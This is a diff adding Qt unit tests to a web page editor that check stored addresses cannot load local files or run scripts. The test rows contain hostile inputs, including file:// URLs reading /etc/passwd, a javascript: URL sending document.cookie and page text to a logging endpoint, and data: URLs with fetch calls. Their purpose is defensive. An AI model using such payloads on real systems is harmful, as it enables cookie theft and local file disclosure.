@@ -206,6 +206,8 @@ private slots:
     void a_kept_page_leads_to_no_other_local_file_by_a_click();
     void a_stored_address_opens_no_file_but_a_kept_page_data();
     void a_stored_address_opens_no_file_but_a_kept_page();
+    void a_stored_address_loads_only_a_web_page_or_a_kept_page_data();
+    void a_stored_address_loads_only_a_web_page_or_a_kept_page();
     void a_kept_page_shows_no_picture_from_outside_its_folder();
     void checks_data();
     void checks();
@@ -903,6 +905,82 @@ void TestSaveWebPage::a_kept_page_shows_no_picture_from_outside_its_folder() {
     // A picture that could not be read is complete as well: broken.
     QTRY_VERIFY(evaluate(e->WebBrowser1, "document.getElementById('linked').complete").toBool());
     QCOMPARE(evaluate(e->WebBrowser1, "document.getElementById('linked').naturalWidth").toInt(), 0);
+}
+
+// A stored address is loaded only when it is a web address, as the program reads one
+// ("www.example.com" too), or a page the program keeps. Any other is shown as a kept page
+// that is not there: nothing of a file is read, no script runs, no request is made, not
+// even from the page shown before; no box, and the desktop is handed nothing.
+void TestSaveWebPage::a_stored_address_loads_only_a_web_page_or_a_kept_page_data() {
+    // {server}: the loopback server's address, {host}: its host and port; {here}: the
+    // program folder; {secret}: a file outside it.
+    QTest::addColumn<QString>("stored");
+    QTest::addColumn<bool>("site_seen");  // the editor showed a site before
+    QTest::addColumn<QString>("title");   // of the page loaded; "" for none
+    QTest::newRow("the system's accounts at localhost") << "file://localhost/etc/passwd" << false << "";
+    QTest::newRow("a file at 127.0.0.1") << "file://127.0.0.1{secret}" << false << "";
+    QTest::newRow("the preferences at LOCALHOST") << "FILE://LOCALHOST{here}/pref.dat" << false << "";
+    QTest::newRow("a script after a site was seen")
+        << "javascript:location='{server}/log?'+document.cookie+document.body.innerText" << true << "";
+    QTest::newRow("a script on a fresh start") << "javascript:fetch('{server}/fetched')" << false << "";
+    QTest::newRow("a page of data with a script")
+        << "data:text/html,<script>fetch('{server}/data')</script>DATA-MARK" << false << "";
+    QTest::newRow("a blank page after a site was seen") << "about:blank" << true << "";
+    QTest::newRow("a share") << kOutsideAddresses[0] << false << "";
+    QTest::newRow("the source of a file") << "view-source:file:///etc/passwd" << false << "";
+    QTest::newRow("a web address") << "{server}/live.htm" << false << "Live";
+    QTest::newRow("a web address without its scheme") << "{host}/live.htm" << true << "Live";
+}
+
+void TestSaveWebPage::a_stored_address_loads_only_a_web_page_or_a_kept_page() {
+    QFETCH(QString, stored);
+    QFETCH(bool, site_seen);
+    QFETCH(QString, title);
+    DesktopOpenerSpy desktop;
+    OutsideSecret outside;
+    LoopbackHttp server;
+    server.route("/site.htm", "<html><head><title>Site</title><script>document.cookie = 'session=COOKIE-MARK'</script>"
+                              "</head><body>SITE-MARK</body></html>");
+    server.route("/live.htm", "<html><head><title>Live</title></head><body>live page</body></html>");
+    ReferencesFixture f;
+    // A value the preferences do not know: read and kept as it is.
+    write_file(f.fx.path("pref.dat"), "<note>SECRET-MARK of the preferences<\\note>");
+    stored.replace("{server}", server.url("")).replace("{host}", "127.0.0.1:" + QString::number(server.port()));
+    stored.replace("{here}", f.fx.dir.path()).replace("{secret}", outside.path);
+    QVERIFY(store_web_entry(f.core(), stored));
+    f.restart();
+    SaveWebPage* e = f.window<SaveWebPage>("SaveWebPage");
+    if (site_seen) {
+        e = open_new(f);
+        QVERIFY(go_to(e, server.url("/site.htm")));
+        QCOMPARE(evaluate(e->WebBrowser1, "document.cookie").toString(), QString("session=COOKIE-MARK"));
+        f.cancel();
+    }
+    server.requests.clear();
+    QSignalSpy loaded(e->WebBrowser1, &QWebEngineView::loadFinished);
+    f.open_entry(f.last_live_entry());
+    QCOMPARE(f.core().current_screen, int(screen_edit_web_page));
+    const bool finished = loaded.wait(10000);
+    // A script's request has had its time.
+    QTest::qWait(1000);
+    const QString shown = shown_in(e->WebBrowser1);
+    // The engine asks for a live page's icon when it likes.
+    server.requests.removeAll(QStringLiteral("/favicon.ico"));
+    qInfo("requests made: %s", qPrintable(server.requests.join(u' ')));
+    QVERIFY(finished);
+    if (title.isEmpty()) {
+        QVERIFY(!loaded.last().value(0).toBool());
+        QVERIFY2(!holds_a_file(shown) && !shown.contains("DATA-MARK") && !shown.contains("SITE-MARK"),
+                 qPrintable(shown.left(60)));
+        QCOMPARE(server.requests, QStringList());
+    } else {
+        QVERIFY(loaded.last().value(0).toBool());
+        QCOMPARE(evaluate(e->WebBrowser1, "document.title").toString(), title);
+        QCOMPARE(server.requests, QStringList{"/live.htm"});
+    }
+    QCOMPARE(e->Web_address->text(), stored);
+    QCOMPARE(f.fx.messages.box_texts(), QStringList());
+    QCOMPARE(desktop.opened, QStringList());
 }
 
 void TestSaveWebPage::checks_data() {
